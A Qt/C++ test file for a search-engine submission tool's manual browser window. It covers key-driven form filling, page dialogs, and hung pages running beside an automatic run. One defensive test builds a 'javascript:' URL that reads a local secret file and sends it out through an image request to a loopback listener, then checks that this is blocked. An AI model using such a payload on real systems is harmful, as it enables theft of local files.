// The manual window with the real browser view against the catalogue
// server: F2 to F6 type the site's data into a real page exactly, the page
// posts those bytes, and a whole run goes on beside the manual window.
// With KORPOST_SCREENSHOT_DIR set (run under Xvfb), the screen is saved
// there at the two moments worth looking at.
#include "enginelistentry.h"
#include "catalogue/datafiles.h"
#include "catserverfixture.h"
#include "htmlview/browserview.h"
#include "htmlview/htmlviewfactory.h"
#include "htmlview/webengineenv.h"
#include "manual/manualwindow.h"
#include "manualwindownames.h"
#include "run/runprocedure.h"
#include "run/runwindow.h"
#include "state/programstate.h"
#include "ui/messages.h"

#include <QApplication>
#include <QDialog>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QImage>
#include <QLabel>
#include <QPointer>
#include <QPushButton>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <QtTest>

#include <algorithm>
#include <functional>
#include <memory>

namespace {

const QString kDescription = QString::fromUtf8("+ % ~ ( ) [ ] { } & ' ^ café");

SiteData Site()
{
    SiteData s;
    s.submitter = QString::fromUtf8("Zoë O'Brien");
    s.email = "zoe+roses@example.com";
    s.siteTitle = QString::fromUtf8("Roses & Co. (100% [real] {blooms}) ~ Größe");
    s.siteUrl = "http://garden.example/?a=1&b=2";
    s.category = "Gardening";
    s.state = "Kent";
    s.country = "United Kingdom";
    s.description = kDescription;
    s.keywords = {"roses", "tulips", "seeds", "soil"};
    return s;
}

// A manual engine's own submission page; its form posts to a demonstration
// engine of the server. One field per auto-fill key.
QByteArray ManualEnginePage(const QString &engine)
{
    return QStringLiteral(
               "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>%1</title></head><body>"
               "<h3>Add your site to %1</h3>"
               "<form method=\"POST\" action=\"@SERVER@/engine/ok/%1\" accept-charset=\"utf-8\">"
               "<p>Name <input id=\"name\" name=\"name\" size=\"40\"></p>"
               "<p>E-mail <input id=\"email\" name=\"email\" size=\"40\"></p>"
               "<p>Title <input id=\"title\" name=\"title\" size=\"50\"></p>"
               "<p>URL <input id=\"url\" name=\"url\" size=\"50\"></p>"
               "<p>Description<br><textarea id=\"description\" name=\"description\" rows=\"3\" cols=\"50\">"
               "</textarea></p><input type=\"submit\" value=\"Add URL\"></form></body></html>")
        .arg(engine)
        .toUtf8();
}

QVariant RunScript(QWebEnginePage *page, const QString &script)
{
    QVariant result;
    bool done = false;
    page->runJavaScript(script, [&](const QVariant &v) {
        result = v;
        done = true;
    });
    if (!QTest::qWaitFor([&] { return done; }, 5000))
        qWarning("script did not answer: %s", qPrintable(script));
    return result;
}

QWebEngineView *WebView(ManualWindow *window)
{
    return static_cast<BrowserView *>(window->view())->webView();
}

bool WaitForField(QWebEnginePage *page, const QString &id)
{
    return QTest::qWaitFor([&] {
        return RunScript(page, QString("!!document.getElementById('%1')").arg(id)).toBool();
    }, 10000);
}

// Puts the keyboard into a field of the page, as a click into it would.
void FocusField(ManualWindow *window, const QString &id)
{
    QWebEngineView *view = WebView(window);
    view->setFocus();
    RunScript(view->page(), QString("document.getElementById('%1').focus()").arg(id));
}

QString FieldValue(ManualWindow *window, const QString &id)
{
    return RunScript(WebView(window)->page(), QString("document.getElementById('%1').value").arg(id)).toString();
}

void PressKey(int key)
{
    QWidget *target = QApplication::focusWidget();
    QVERIFY(target);
    QTest::keyClick(target, Qt::Key(key));
}

// F2..F6 into the five fields, each checked as it arrives.
void FillWithKeys(ManualWindow *window, const SiteData &site)
{
    const struct {
        const char *id;
        Qt::Key key;
        QString value;
    } fields[] = {{"name", Qt::Key_F2, site.submitter},
                  {"email", Qt::Key_F3, site.email},
                  {"title", Qt::Key_F4, site.siteTitle},
                  {"url", Qt::Key_F5, site.siteUrl},
                  {"description", Qt::Key_F6, site.description}};
    for (const auto &f : fields) {
        FocusField(window, f.id);
        PressKey(f.key);
        // The key returns once the page has the keys: no waiting here.
        QCOMPARE(FieldValue(window, f.id), f.value);
    }
}

void SaveScreen(const QString &name)
{
    const QByteArray dir = qgetenv("KORPOST_SCREENSHOT_DIR");
    if (dir.isEmpty())
        return;
    QTest::qWait(400); // let the compositor paint the pages
    QGuiApplication::primaryScreen()->grabWindow(0).save(QDir(QString::fromLocal8Bit(dir)).filePath(name));
}

// A listener on loopback standing for any host a page could send to: it
// keeps every byte it is sent, on every connection.
class Listener : public QObject {
public:
    Listener()
    {
        m_server.listen(QHostAddress::LocalHost, 0);
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, this, [this, socket] { received += socket->readAll(); });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    QString url(const QString &path) const { return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path); }
    QByteArray received;

private:
    QTcpServer m_server;
};

} // namespace

class ManualBrowserTest : public QObject {
    Q_OBJECT
    CatServerFixture m_server;
    QTemporaryDir m_appDir;

    void checkPosted(const ReceivedRequest &r, const SiteData &site)
    {
        QCOMPARE(r.method, QString("POST"));
        QCOMPARE(r.field("name"), site.submitter);
        QCOMPARE(r.field("email"), site.email);
        QCOMPARE(r.field("title"), site.siteTitle);
        QCOMPARE(r.field("url"), site.siteUrl);
        QCOMPARE(r.field("description"), site.description);
        // And as bytes: the UTF-8 of "café", percent-encoded.
        QVERIFY(r.body.contains("caf%C3%A9"));
    }

    // The run's and the manual window's pages side by side, one of them
    // busy for ever in its script. Returns what the run reported; `step`
    // plays the user's part from a timer (it must not wait for the run)
    // and returns true when the user is done.
    struct SideBySide {
        RunInput in;
        QPointer<ManualWindow> manual;
        RunWindow *form = nullptr;
        int runPageEnds = 0;    // the run's page process ended under it
        int manualPageEnds = 0; // the manual window's page process ended under it
        qint64 runPid = 0, manualPid = 0;
        QString failure;
    };
    ReportData runSideBySide(SideBySide &side, const std::function<bool(SideBySide &, int &)> &step)
    {
        ProgramState &s = programState();
        s.AppDir = m_appDir.path();
        s.MakerServer = m_server.baseUrl();
        ScriptedMessages msgs;
        RunWindow form(side.in, [](QWidget *parent) { return CreateBrowserView(parent); });
        side.form = &form;
        TimeLimits limits;
        limits.serverWaitMs = 5000;
        limits.feedbackWaitMs = 800;
        limits.replyShowDelayMs = 100;
        limits.pageAnswerMs = 1000;
        limits.localPageMs = 60000; // far above what a hung page may cost
        form.run().submitter().setLimits(limits);
        QWebEnginePage *runPage = static_cast<BrowserView *>(form.workingView())->webView()->page();
        connect(runPage, &QWebEnginePage::renderProcessTerminated, [&side] { ++side.runPageEnds; });
        int stepNo = 0;
        QElapsedTimer clock;
        QTimer userTimer;
        userTimer.setInterval(50);
        QObject::connect(&userTimer, &QTimer::timeout, [&] {
            if (!side.manual) {
                userTimer.stop();
                return;
            }
            if (clock.elapsed() > 90000) {
                side.failure = QString("stuck at step %1").arg(stepNo);
                userTimer.stop();
                side.manual->MenuExit();
                return;
            }
            if (!side.runPid || !side.manualPid) {
                side.runPid = runPage->renderProcessPid();
                side.manualPid = WebView(side.manual)->page()->renderProcessPid();
            }
            if (step(side, stepNo))
                userTimer.stop();
        });
        form.setManualWindowLauncher([&](RunLists &lists, QWidget *runWindow, RunRecorder *) {
            side.manual = static_cast<ManualWindow *>(ShowManualWindow(lists, side.in.site, runWindow));
            connect(WebView(side.manual)->page(), &QWebEnginePage::renderProcessTerminated,
                    [&side] { ++side.manualPageEnds; });
            side.manual->findChild<QPushButton *>(kManualNextButton)->click();
            clock.start();
            userTimer.start();
            return side.manual.data();
        });
        ReportData report;
        form.setReportOpener([&](const ReportData &d) { report = d; });
        form.Load();
        side.form = nullptr;
        return report;
    }

    void addAutomatic(RunInput &in, const QString &name, const QString &action)
    {
        const QString path = m_appDir.filePath("data/" + name.toLower().remove(' ') + ".edt");
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(CatServerFixture::ScriptText(name, "SPIDER", action, "POST", {"text,x,1"}));
        in.engines.push_back(ListEntry(name, true));
        in.catalogue.append({name, "SPIDER", path});
    }

    int automaticPosts() const
    {
        int n = 0;
        for (const ReceivedRequest &r : m_server.received("engine"))
            n += !r.path.contains("hand");
        return n;
    }

    // Every automatic engine posted in order and judged on its own, the
    // manual engines as the user left them.
    void checkSideBySide(const SideBySide &side, const ReportData &report, const QStringList &automatic)
    {
        QVERIFY2(side.failure.isEmpty(), qPrintable(side.failure));
        QStringList posted;
        for (const ReceivedRequest &r : m_server.received("engine"))
            if (!r.path.contains("hand"))
                posted << r.path;
        QCOMPARE(posted, automatic);
        QCOMPARE(report.entries.size(), side.in.engines.size());
        for (const ReportEntry &e : report.entries)
            QVERIFY2(e.success, qPrintable(e.text + ": " + e.note));
        // Each side has a page process of its own, and neither was ended
        // because of the other's page.
        QVERIFY(side.runPid > 0 && side.manualPid > 0);
        QVERIFY(side.runPid != side.manualPid);
    }

private slots:
    void initTestCase()
    {
        QString error;
        QVERIFY2(m_server.start(&error), qPrintable(error));
        QVERIFY(QDir(m_appDir.path()).mkpath("data"));
        for (const char *engine : {"fillme", "handone", "handtwo"})
            QVERIFY(m_server.writeCatalogueFile(QString("pages/%1.html").arg(engine), ManualEnginePage(engine)));
        QVERIFY(m_server.writeCatalogueFile("pages/pushy.html",
                                            "<html><body><script>alert('Thanks for visiting');"
                                            "window.open('/pages/fillme.html');"
                                            "document.title='went on';</script></body></html>"));
    }

    void init()
    {
        resetProgramState();
        programState().AppTitle = "Korvane Postrider V2.01d";
        programState().ManualPending = true;
        m_server.clearReceived();
    }

    void fillKeysTypeTheSiteDataIntoTheRealPage()
    {
        RunLists lists;
        lists.engines = {RunEngineOf("Fill Me~")};
        lists.manualQueue = {{"Fill Me", m_server.url("/pages/fillme.html"), "NA"}};
        const SiteData site = Site();
        ManualWindow window(lists, site, CreateManualView);
        window.Load();
        window.show();
        window.activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(&window));

        window.findChild<QPushButton *>(kManualNextButton)->click();
        QWebEnginePage *page = WebView(&window)->page();
        QVERIFY(WaitForField(page, "description"));
        QTRY_COMPARE(window.findChild<QLabel *>(kManualStatusLabel)->text(), QString("Document received."));
        FillWithKeys(&window, site);
        SaveScreen("manual-filled.png");

        // A key the window does not know reaches the page as it is.
        FocusField(&window, "name");
        PressKey(Qt::Key_F7);
        QTest::keyClicks(QApplication::focusWidget(), "!");
        QTRY_COMPARE(FieldValue(&window, "name"), site.submitter + "!");
        RunScript(page, "document.getElementById('name').value=" "'" + QString(site.submitter).replace("'", "\\'") + "'");

        // The user submits the page inside the view.
        RunScript(page, "document.forms[0].submit()");
        QTRY_COMPARE_WITH_TIMEOUT(m_server.received("engine").size(), 1, 10000);
        checkPosted(m_server.received("engine")[0], site);
    }

    // F6 with a description of two lines: in the page's one-line field the
    // break is a blank and the form is not sent; in its text area the break
    // stays.
    void descriptionOfTwoLinesInARealPage()
    {
        RunLists lists;
        lists.engines = {RunEngineOf("Fill Me~")};
        lists.manualQueue = {{"Fill Me", m_server.url("/pages/fillme.html"), "NA"}};
        SiteData site = Site();
        site.description = "Roses\r\nand tulips";
        ManualWindow window(lists, site, CreateManualView);
        window.Load();
        window.show();
        window.activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(&window));
        window.findChild<QPushButton *>(kManualNextButton)->click();
        QVERIFY(WaitForField(WebView(&window)->page(), "description"));
        FocusField(&window, "title");
        PressKey(Qt::Key_F6);
        QCOMPARE(FieldValue(&window, "title"), QString("Roses and tulips"));
        FocusField(&window, "description");
        PressKey(Qt::Key_F6);
        QCOMPARE(FieldValue(&window, "description"), QString("Roses\nand tulips"));
        // Still the same page: nothing was sent.
        QCOMPARE(FieldValue(&window, "title"), QString("Roses and tulips"));
        QVERIFY(m_server.received("engine").isEmpty());
    }

    // An engine page that shows alert() and opens a window: its script
    // goes on at once, the message is the user's to close, the new window
    // is a window of its own, and the program's event loop never waits in
    // the page's dialog.
    void pageDialogsAndWindowsDoNotHoldTheProgram()
    {
        RunLists lists;
        lists.engines = {RunEngineOf("Pushy~")};
        lists.manualQueue = {{"Pushy", m_server.url("/pages/pushy.html"), "NA"}};
        ManualWindow window(lists, Site(), CreateManualView);
        window.Load();
        window.show();
        int ticks = 0;
        QTimer ticker;
        connect(&ticker, &QTimer::timeout, [&] { ++ticks; });
        ticker.start(20);
        window.findChild<QPushButton *>(kManualNextButton)->click();
        QTRY_COMPARE_WITH_TIMEOUT(WebView(&window)->page()->title(), QString("went on"), 10000);
        auto *dialog = window.findChild<QDialog *>("PageDialog");
        QVERIFY(dialog);
        QVERIFY(dialog->isVisible());
        QCOMPARE(dialog->findChild<QLabel *>("PageDialogText")->text(), QString("Thanks for visiting"));
        auto *opened = window.findChild<QWebEngineView *>("PageWindow");
        QVERIFY(opened);
        QVERIFY(opened->isWindow());
        QTRY_VERIFY_WITH_TIMEOUT(opened->url().path() == "/pages/fillme.html", 10000);
        // Timers kept running while the message stayed open.
        const int before = ticks;
        QTest::qWait(200);
        QVERIFY(ticks > before);
        QVERIFY(dialog->isVisible());
        dialog->accept();
    }

    // The manual engine file comes from the maker's server, over plain http
    // by default. A record whose address is a local folder followed by one
    // whose address is "javascript:" code that reads a local file and sends
    // it to any host: neither record is taken from the file, and even put
    // straight into the window's queue nothing of the file leaves the
    // machine. A web page after them still runs its scripts and reaches the
    // listener, so the way out was open.
    void localFilesNeverLeaveThroughManualAddresses()
    {
        QTemporaryDir secretDir;
        const QByteArray marker = "SECRET-4c1d-KEY";
        {
            QFile secret(secretDir.filePath("secret.txt"));
            QVERIFY(secret.open(QIODevice::WriteOnly));
            secret.write("-----BEGIN PRIVATE KEY-----\n" + marker + "\n");
        }
        Listener listener;
        const QString folderAddress = QUrl::fromLocalFile(secretDir.path() + "/").toString();
        const QString fileAddress = QUrl::fromLocalFile(secretDir.filePath("secret.txt")).toString();
        // Reads the file (and the page on show, a folder listing) and sends
        // both out as a picture's address.
        const QString steal =
            QString("javascript:(function(){var t='';try{var x=new XMLHttpRequest();x.open('GET','%1',false);"
                    "x.send();t=x.responseText;}catch(e){t='blocked';}"
                    "new Image().src='%2?d='+encodeURIComponent(t+'|'+document.documentElement.innerHTML);})()")
                .arg(fileAddress, listener.url("/leak"));
        QVERIFY(m_server.writeCatalogueFile(
            "pages/probe.html",
            QString("<html><body><script>new Image().src='%1';</script>Probe</body></html>").arg(listener.url("/alive")).toUtf8()));
        const QVector<ManualEngine> records{{"Folder", folderAddress, "NA"},
                                            {"Steal", steal, "NA"},
                                            {"Probe", m_server.url("/pages/probe.html"), "NA"}};

        // As read from the file: only the web page is taken.
        {
            QFile mansub(QDir(m_appDir.path()).filePath("mansub.kvx"));
            QVERIFY(mansub.open(QIODevice::WriteOnly));
            for (const ManualEngine &r : records)
                mansub.write(QString("%1,\"%2\",%3\r\n").arg(r.name, r.url, r.description).toUtf8());
        }
        ManualEngineList read;
        int count = 0;
        QVector<SkippedManualEngine> skipped;
        FillManualEngineList(m_appDir.path(), read, count, nullptr, nullptr, &skipped);
        QCOMPARE(count, 1);
        QCOMPARE(read.value(0).name, QString("Probe"));
        QCOMPARE(skipped.size(), 2);
        QCOMPARE(skipped[0].name, QString("Folder"));
        QCOMPARE(skipped[1].name, QString("Steal"));

        // Straight into the queue: the user presses "Start Submission" and
        // "Next Engine ->" through all three.
        RunLists lists;
        lists.engines = {RunEngineOf("Folder~"), RunEngineOf("Steal~"), RunEngineOf("Probe~")};
        lists.manualQueue = records;
        ManualWindow window(lists, Site(), CreateManualView);
        window.Load();
        window.show();
        auto *next = window.findChild<QPushButton *>(kManualNextButton);
        auto *status = window.findChild<QLabel *>(kManualStatusLabel);
        const auto transferOver = [&] {
            return status->text() == "Document received." || status->text() == "An error occured during the data transfer!";
        };
        next->click(); // the folder
        QTRY_VERIFY_WITH_TIMEOUT(transferOver(), 10000);
        const QString folderStatus = status->text();
        const bool folderShown = WebView(&window)->url().isLocalFile();
        next->click(); // the script: refused, or it has sent what it read
        QTRY_VERIFY_WITH_TIMEOUT(window.view()->TransferState() == HtmlView::TransferError
                                     || listener.received.contains("/leak"),
                                 10000);
        const QString scriptStatus = status->text();
        next->click(); // the web page
        QTRY_VERIFY_WITH_TIMEOUT(listener.received.contains("GET /alive"), 10000);
        QTest::qWait(300); // anything still on its way
        QVERIFY2(!listener.received.contains(marker), listener.received.constData());
        QVERIFY2(!listener.received.contains("/leak"), listener.received.constData());
        // Both refused as a failed transfer, which the user sees.
        QVERIFY(!folderShown);
        QCOMPARE(folderStatus, QString("An error occured during the data transfer!"));
        QCOMPARE(scriptStatus, QString("An error occured during the data transfer!"));
    }

    // The run's answer pages loop for ever while the manual window shows a
    // page: the manual page keeps answering at once and is never ended;
    // the user fills and sends it after the run's last engine.
    void loopingRunPagesBesideTheManualWindow()
    {
        SideBySide side;
        side.in.site = Site();
        const QStringList automatic = {"/engine/script/loop/hung-a", "/engine/ok/after-a",
                                       "/engine/script/busy/hung-b", "/engine/ok/after-b"};
        const QStringList names = {"A Hung", "B After", "C Hung", "D After"};
        for (int i = 0; i < 4; ++i)
            addAutomatic(side.in, names[i], m_server.url(automatic[i]));
        side.in.engines.push_back(ListEntry("Hand One~", true));
        side.in.manual = {{"Hand One", m_server.url("/pages/handone.html"), "NA"}};
        side.in.manualEngineCount = 1;

        // The manual page is asked every 100 ms how it is; the slowest
        // answer is kept.
        qint64 slowest = 0;
        int unanswered = 0;
        QTimer probe;
        probe.setInterval(100);
        connect(&probe, &QTimer::timeout, [&] {
            if (!side.manual)
                return;
            auto asked = std::make_shared<QElapsedTimer>();
            asked->start();
            ++unanswered;
            WebView(side.manual)->page()->runJavaScript("1", [&, asked](const QVariant &) {
                --unanswered;
                slowest = std::max(slowest, asked->elapsed());
            });
        });
        probe.start();
        const ReportData report = runSideBySide(side, [&](SideBySide &s, int &step) {
            switch (step) {
            case 0:
                if (automaticPosts() < 4)
                    return false;
                probe.stop();
                s.manual->activateWindow();
                if (!RunScript(WebView(s.manual)->page(), "!!document.getElementById('description')").toBool())
                    return false;
                FillWithKeys(s.manual, s.in.site);
                RunScript(WebView(s.manual)->page(), "document.forms[0].submit()");
                step = 1;
                return false;
            default:
                for (const ReceivedRequest &r : m_server.received("engine"))
                    if (r.path == "/engine/ok/handone") {
                        s.manual->findChild<QPushButton *>(kManualNextButton)->click(); // done
                        return true;
                    }
                return false;
            }
        });
        checkSideBySide(side, report, automatic);
        QCOMPARE(side.manualPageEnds, 0);
        QVERIFY2(slowest < 2000, qPrintable(QString("the manual page took %1 ms to answer").arg(slowest)));
        QVERIFY(unanswered <= 1);
        const QList<ReceivedRequest> posts = m_server.received("engine");
        QVERIFY(std::any_of(posts.begin(), posts.end(), [&](const ReceivedRequest &r) {
            return r.path == "/engine/ok/handone" && r.field("title") == side.in.site.siteTitle;
        }));
    }

    // The manual window's page loops for ever: the run posts and judges
    // every engine as usual and its page process is never ended; "Next
    // Engine ->" replaces the hung page's process and shows the next page.
    void loopingManualPageBesideTheRun()
    {
        SideBySide side;
        side.in.site = Site();
        const QStringList automatic = {"/engine/ok/alpha", "/engine/delay/300/bravo", "/engine/ok/charlie"};
        addAutomatic(side.in, "Alpha", m_server.url(automatic[0]));
        addAutomatic(side.in, "Bravo", m_server.url(automatic[1]));
        addAutomatic(side.in, "Charlie", m_server.url(automatic[2]));
        side.in.engines.push_back(ListEntry("Hand Hung~", true));
        side.in.engines.push_back(ListEntry("Hand Two~", true));
        side.in.manual = {{"Hand Hung", m_server.url("/engine/script/loop/hand-hung"), "NA"},
                          {"Hand Two", m_server.url("/pages/handtwo.html"), "NA"}};
        side.in.manualEngineCount = 2;
        QElapsedTimer t;
        t.start();
        const ReportData report = runSideBySide(side, [&](SideBySide &s, int &step) {
            switch (step) {
            case 0:
                if (automaticPosts() < 3)
                    return false;
                s.manual->findChild<QPushButton *>(kManualNextButton)->click(); // Hand Two
                step = 1;
                return false;
            default:
                if (!RunScript(WebView(s.manual)->page(), "!!document.getElementById('description')").toBool())
                    return false;
                s.manual->findChild<QPushButton *>(kManualNextButton)->click(); // done
                return true;
            }
        });
        checkSideBySide(side, report, automatic);
        QCOMPARE(side.runPageEnds, 0);
        QCOMPARE(side.manualPageEnds, 1); // the hung page's process, replaced for Hand Two
        QVERIFY2(t.elapsed() < 60000, qPrintable(QString::number(t.elapsed())));
    }

    // Two manual and three automatic engines: the automatic posts arrive
    // while the manual window is open beside the run; the report lists the
    // visited manual engine as a success and the one marked failed as a
    // failure.
    void runWithTheManualWindowBesideIt()
    {
        const SiteData site = Site();
        RunInput in;
        in.site = site;
        ProgramState &s = programState();
        s.AppDir = m_appDir.path();
        s.MakerServer = m_server.baseUrl();
        const QStringList fields = {"text,title,%SITENAME%", "text,url,%URL%"};
        auto addAutomatic = [&](const QString &name, const QString &action) {
            const QString path = m_appDir.filePath("data/" + name.toLower().remove(' ') + ".edt");
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            f.write(CatServerFixture::ScriptText(name, "SPIDER", action, "POST", fields));
            in.engines.push_back(ListEntry(name, true));
            in.catalogue.append({name, "SPIDER", path});
        };
        addAutomatic("Alpha", m_server.url("/engine/ok/alpha"));
        addAutomatic("Bravo", m_server.url("/engine/delay/300/bravo"));
        addAutomatic("Charlie", m_server.url("/engine/ok/charlie"));
        in.engines.push_back(ListEntry("Hand One~", true));
        in.engines.push_back(ListEntry("Hand Two~", true));
        in.manual = {{"Hand One", m_server.url("/pages/handone.html"), "NA"},
                     {"Hand Two", m_server.url("/pages/handtwo.html"), "Hand Two, by hand"}};
        in.manualEngineCount = 2;

        ScriptedMessages msgs;
        RunWindow form(in, [](QWidget *parent) { return CreateBrowserView(parent); });
        TimeLimits limits;
        limits.serverWaitMs = 5000;
        limits.feedbackWaitMs = 300;
        limits.replyShowDelayMs = 100;
        form.run().submitter().setLimits(limits);

        // The user's part, played step by step from a timer while the run
        // goes on (a step must not wait for the run: the run's own waits
        // are below it): fill and submit Hand One, move on, and mark Hand
        // Two failed once the automatic engines have had their posts.
        QPointer<ManualWindow> manual;
        int automaticWhileOpen = -1;
        bool besideTheRun = false;
        QString failure;
        int step = 0;
        QElapsedTimer clock;
        auto automaticPosts = [&] {
            int n = 0;
            for (const ReceivedRequest &r : m_server.received("engine"))
                n += !r.path.contains("hand");
            return n;
        };
        auto handOnePosted = [&] {
            for (const ReceivedRequest &r : m_server.received("engine"))
                if (r.path == "/engine/ok/handone")
                    return true;
            return false;
        };
        QTimer userTimer;
        userTimer.setInterval(50);
        auto userStep = [&] {
            if (!manual) {
                userTimer.stop();
                return;
            }
            if (clock.elapsed() > 60000) {
                failure = QString("stuck at step %1").arg(step);
                userTimer.stop();
                manual->MenuExit();
                return;
            }
            switch (step) {
            case 0:
                manual->activateWindow();
                if (!manual->isActiveWindow())
                    return;
                // Side by side wherever the screen is wide enough for both.
                besideTheRun = manual->screen()->availableGeometry().width()
                        < manual->frameGeometry().width() + form.frameGeometry().width()
                    || !manual->frameGeometry().intersects(form.frameGeometry());
                manual->findChild<QPushButton *>(kManualNextButton)->click();
                step = 1;
                return;
            case 1:
                if (!RunScript(WebView(manual)->page(), "!!document.getElementById('description')").toBool())
                    return;
                FillWithKeys(manual, site);
                SaveScreen("manual-beside-run.png");
                RunScript(WebView(manual)->page(), "document.forms[0].submit()");
                step = 2;
                return;
            case 2:
                // The user moves on once the answer is on the screen, as a
                // person would: its document is what is kept of the engine.
                if (!handOnePosted() || !manual->view()->CurrentUrl().contains("/engine/ok/handone")
                    || manual->view()->DocumentBytes().isEmpty())
                    return;
                manual->findChild<QPushButton *>(kManualNextButton)->click(); // Hand Two
                step = 3;
                return;
            case 3:
                if (automaticPosts() < 3 || !manual->view()->CurrentUrl().contains("/pages/handtwo.html")
                    || manual->view()->DocumentBytes().isEmpty())
                    return;
                automaticWhileOpen = manual->isVisible() ? automaticPosts() : -2;
                userTimer.stop();
                manual->findChild<QPushButton *>(kManualFailedButton)->click(); // failed, and done
                return;
            }
        };
        QObject::connect(&userTimer, &QTimer::timeout, userStep);
        // What the run's recorder is told: the automatic engines by the run,
        // the manual ones by the manual window as the user leaves them.
        struct Told {
            QString engine;
            QString outcome;
            PostRecord record;
        };
        struct CapturingRecorder : RunRecorder {
            QVector<Told> told;
            void runStarted(const RunInput &, const RunLists &) override {}
            void engineJudged(const RunEngine &engine, const PostRecord &record) override
            {
                told.append({engine.name, engine.outcome.code(), record});
            }
            void runEnded(const RunLists &) override {}
        } recorder;
        form.run().setRecorder(&recorder);
        form.setManualWindowLauncher([&](RunLists &lists, QWidget *runWindow, RunRecorder *runRecorder) {
            manual = static_cast<ManualWindow *>(ShowManualWindow(lists, in.site, runWindow, runRecorder));
            clock.start();
            userTimer.start();
            return manual.data();
        });
        ReportData report;
        form.setReportOpener([&](const ReportData &d) { report = d; });
        form.Load();

        QVERIFY2(failure.isEmpty(), qPrintable(failure));
        QVERIFY(besideTheRun);
        QCOMPARE(automaticWhileOpen, 3);
        QVERIFY(manual.isNull()); // the run closed it
        const QList<ReceivedRequest> posts = m_server.received("engine");
        const auto handOne = std::find_if(posts.begin(), posts.end(),
                                          [](const ReceivedRequest &r) { return r.path == "/engine/ok/handone"; });
        QVERIFY(handOne != posts.end());
        checkPosted(*handOne, site);

        QCOMPARE(msgs.shown.size(), 1);
        QCOMPARE(msgs.shown[0].title, QString("Finished Manual Submissions!"));
        QCOMPARE(report.entries.size(), 5);
        const QStringList texts = {"Alpha", "Bravo", "Charlie", "Hand One~", "Hand Two~"};
        const bool success[] = {true, true, true, true, false};
        const QStringList notes = {"", "", "", "", "marked failed"};
        for (int i = 0; i < 5; ++i) {
            QCOMPARE(report.entries[i].text, texts[i]);
            QCOMPARE(report.entries[i].success, success[i]);
            QCOMPARE(report.entries[i].note, notes[i]);
        }

        // Each manual engine told once, when the user left it, with the page
        // as the user left it: the document the view held, where it was and
        // the view's picture.
        QStringList manualTold;
        for (const Told &t : recorder.told)
            if (t.engine.startsWith("Hand"))
                manualTold << t.engine + ' ' + t.outcome;
        QCOMPARE(manualTold, (QStringList{"Hand One success", "Hand Two marked_failed"}));
        for (const Told &t : recorder.told) {
            if (!t.engine.startsWith("Hand"))
                continue;
            const bool one = t.engine == "Hand One";
            QCOMPARE(t.record.postedTo, m_server.url(one ? "/pages/handone.html" : "/pages/handtwo.html"));
            QVERIFY2(t.record.answerHead.contains("<form") || t.record.answerHead.contains("<html"),
                     t.record.answerHead.left(200).constData());
            QCOMPARE(t.record.answerBytes, qint64(t.record.answerHead.size()));
            QVERIFY(t.record.finalAddress.startsWith(m_server.baseUrl()));
            QVERIFY(QImage::fromData(t.record.screenshotPng, "PNG").width() > 0);
            QCOMPARE(t.record.reason, one ? QString() : QString("marked failed"));
        }
    }
};

int main(int argc, char **argv)
{
    PrepareWebEngineEnvironment();
    QApplication app(argc, argv);
    ManualBrowserTest t;
    return QTest::qExec(&t, argc, argv);
}
#include "manual_browser_test.moc"
